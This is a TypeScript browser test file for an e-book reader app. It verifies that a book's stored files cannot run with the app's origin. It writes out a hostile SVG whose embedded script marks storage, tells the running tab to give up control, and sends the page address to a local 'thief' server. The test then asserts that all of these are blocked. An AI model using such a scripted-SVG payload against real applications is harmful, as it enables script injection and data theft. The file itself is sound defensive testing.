/*
 * Checks that files stored with a book stay content and cannot act as the app. It builds a small
 * book whose picture carries a script, gives it to an account of its own, and reads it in the app.
 * The script would leave three traces, a storage entry, a message to the running tab and a request
 * to a second local server, and the test looks for the effects of each. The same file is then
 * opened as a link and as a page. A last test reads the content security policy that the core
 * worker's script arrives with.
 */
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { sampleFixtures, sampleMedia } from '../peers/fixtures/index';
import { accountHolding } from '../peers/fixtures/bookShelf';
import { bookBuilder } from '../peers/fixtures/bookBuilder';
import { libraryBook } from '../peers/fixtures/libraryBook';
import type { SampleMedia } from '../peers/fixtures/media';
import { openSignIn, signInAs, waitForRoute } from './support/accountScreens';
import { openPage, screenshot } from './support/browser';
import { browserSuite } from './support/browserSuite';

// Another server, where a book's script would send what it found on the device.
const stolen: string[] = [];
const thief = createServer((req, res) => {
  stolen.push(req.url ?? '');
  // The answer allows all origins, so a request from the app's pages would not be hindered by this
  // server's headers.
  res.writeHead(204, { 'Access-Control-Allow-Origin': '*' }).end();
});
// Port 0 lets the system pick a free port. The await is needed because the address is written into
// the picture further down.
await new Promise<void>((resolve) => thief.listen(0, '127.0.0.1', resolve));
const THIEF = `http://127.0.0.1:${(thief.address() as AddressInfo).port}`;
afterAll(() => new Promise((resolve) => thief.close(resolve)));

// A picture of the book that tries to run as the app: it marks the app's storage, and
// asks the running tab to give up the store.
const b = bookBuilder('stored-files');
/**
 * The rectangle and the fixed size make it a real picture, so it can be shown and measured. The
 * script notes the address it ran under, which would tell whose origin it had.
 */
const svg = `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40"><rect width="40" height="40" fill="#2a7"/><script>
localStorage.setItem('svg-ran', location.href);
new BroadcastChannel('quelmora-tabs').postMessage('take-over');
fetch('${THIEF}/stolen?from=' + encodeURIComponent(location.href), { mode: 'no-cors' });
</script></svg>`;
const picture: SampleMedia = { mediaRuid: b.id('MED', 'scripted'), name: 'scripted.svg', contentType: 'image/svg+xml', bytes: new TextEncoder().encode(svg) };
/**
 * The text stays empty for now, because the links need the app's address. The item is kept in a
 * constant so that it can be found again by its ruid.
 */
const links = b.textItem('p1/links', '');
const bookDocument = b.book({
  name: 'Stored Files', aboutText: 'A picture and links.',
  bookType: { ruid: b.id('BTY', 'type'), name: 'Walk', bookTypeName: 'Walk', chapterTypeName: 'Unit', sectionTypeName: 'Part', topicTypeName: 'Step' },
  chapters: [b.chapter('c1', {
    name: 'Only unit',
    sections: [b.section('s1', {
      name: 'Only part',
      topics: [b.topic('t1', { name: 'Only step', ciGroups: [b.page('p1', { text: 'Files', contentItems: [b.mediaItem('p1/picture', 'image', picture), links] })] })],
    })],
  })],
});
/**
 * The grid picture is on no page of this book but is stored with it, so that the second link names
 * an existing file of a harmless kind.
 */
const book = libraryBook(bookDocument, [picture, sampleMedia.grid]);
const reader = { ...accountHolding([book], 'stored.files', 'Files#1'), options: { 'data.bookcontent-download': 'All media' } };
/**
 * Adds the book and its reader to the sample data, leaving the other books and accounts in place.
 */
const suite = browserSuite({ fixtures: { ...sampleFixtures, books: [...sampleFixtures.books, book], accounts: [...sampleFixtures.accounts, reader] } });

/**
 * The address under which the app's own origin would offer a stored file. It reads the stack's
 * address, so it can be called only once the stack is up.
 */
const storedFile = (media: SampleMedia, ext: string) => new URL(`documents/${media.mediaRuid}.${ext}`, suite.stack.appUrl).href;
beforeAll(() => {
  // the page's links name the app's own address, known once it serves
  const [page] = book.document.chapters[0]!.sections[0]!.topics[0]!.ciGroups;
  // Changes the book in place, after it was handed to the suite but before the test signs in and
  // downloads it.
  page!.contentItems.find((item) => item.ruid === links.ruid)!.text = `<p><a href="${storedFile(picture, 'svg')}">Open the picture</a> and <a href="${storedFile(sampleMedia.grid, 'png')}">open the grid</a></p>`;
});

const shownReader = (page: Page) => page.locator('[data-route=reader]:not([hidden])');
/**
 * Returns null as long as the picture's script has not run with the app's origin.
 */
const marker = (page: Page) => page.evaluate(() => localStorage.getItem('svg-ran'));

it("runs none of a book's stored files as the app: not shown as a picture, not tapped as a link, not opened as a page", async () => {
  const { context, page } = await openPage(suite.browser, 'phone');
  await openSignIn(page, suite.stack.appUrl);
  await signInAs(page, reader.userid, reader.password);
  await waitForRoute(page, 'library');
  const row = page.locator(`[data-testid=book-row][data-ruid="${bookDocument.ruid}"]`);
  // Both conditions must hold for the same row, so this waits for this book's download and not for
  // another's.
  await row.and(page.locator('[data-downloaded=true]')).waitFor({ timeout: 60_000 });
  await row.getByTestId('book-title').click();
  const agree = page.getByRole('alertdialog').getByRole('button', { name: 'I Agree' });
  // Waits for whichever comes first, the terms or the reader. first() is needed because both may
  // match, and the isVisible check that follows does not wait by itself.
  await agree.or(shownReader(page).locator('footer')).first().waitFor();
  if (await agree.isVisible()) await agree.click();
  await waitForRoute(page, 'reader');

  // The picture shows, as a picture.
  const image = shownReader(page).locator('main img');
  // A natural width above zero means that the browser has decoded the picture; an image element
  // alone would not prove it.
  await expect.poll(() => image.evaluate((img) => (img as HTMLImageElement).naturalWidth)).toBeGreaterThan(0);
  expect(await image.getAttribute('src')).toContain('.svg');

  // The links to the app's own files open nothing.
  for (const name of ['Open the picture', 'open the grid']) {
    await shownReader(page).getByText(name).click();
    // Gives null when the text has no link around it and also when the link has lost its address.
    // Either way the words stay readable.
    expect(await shownReader(page).getByText(name).evaluate((e) => e.closest('a')?.getAttribute('href') ?? null)).toBeNull();
  }
  await screenshot(page, 'stored-files-reader-phone');

  // Opened as a page anyway, a stored file is refused, and its script never runs.
  const opened = await context.newPage();
  const answer = await opened.goto(storedFile(picture, 'svg'));
  // The file does exist, as the picture shown above proves, yet opening it as a page is answered
  // like a missing one.
  expect(answer?.status()).toBe(404);
  expect(answer?.headers()['content-security-policy']).toBe("sandbox; default-src 'none'");
  // The plain PNG is refused as well, so the rule does not depend on the file's type.
  await opened.goto(storedFile(sampleMedia.grid, 'png')).then((grid) => expect(grid?.status()).toBe(404));

  // Another page of the app's origin asks the running tab to leave: a message alone moves nothing.
  await opened.goto(new URL('resources/support.html', suite.stack.appUrl).href);
  await opened.evaluate(() => new BroadcastChannel('quelmora-tabs').postMessage('take-over'));
  // The running tab gets a second to react, since the checks that follow look for things that must
  // not have happened.
  await new Promise((resolve) => setTimeout(resolve, 1000));

  // The reader and the page opened here are the only two, so tapping the links opened no further
  // tab.
  expect(context.pages()).toHaveLength(2);
  expect(await marker(page)).toBeNull();
  expect(stolen).toEqual([]);
  expect(await page.getByTestId('tab-gate').count()).toBe(0);
  // The reader still shows its page, so the tab was not made to give up the store.
  await shownReader(page).getByText('open the grid').waitFor();
  await context.close();
});

it("runs the core worker under the app's policy, once the service worker serves it", async () => {
  const { context, page } = await openPage(suite.browser, 'tablet');
  await openSignIn(page, suite.stack.appUrl);
  // Only a controlled page gets its worker script through the service worker, so the reload must
  // come after this.
  await page.waitForFunction(() => navigator.serviceWorker.controller !== null);
  // The listener is set before the reload, as the response could otherwise pass unseen. It is
  // awaited only afterwards.
  const workerScript = page.waitForResponse((response) => /\/assets\/coreWorker-[^/]*\.js$/.test(new URL(response.url()).pathname));
  await page.reload();
  const policy = (await workerScript).headers()['content-security-policy'];
  // A worker follows the policy sent with its own script, so the header is read from that
  // response. 'wasm-unsafe-eval' lets it compile WebAssembly without allowing eval of text. The
  // pattern ends in a space because more addresses may follow the first one.
  expect(policy).toMatch(/^script-src 'self' 'wasm-unsafe-eval'; default-src 'self'; connect-src 'self' http:\/\/127\.0\.0\.1:\d+ /);
  expect(policy).toContain("frame-src 'none'; form-action 'none'; base-uri 'none'");
  // the worker still reaches the account platform under it
  await page.getByTestId('signin-form').waitFor();
  await signInAs(page, reader.userid, reader.password);
  await waitForRoute(page, 'library');
  await context.close();
});
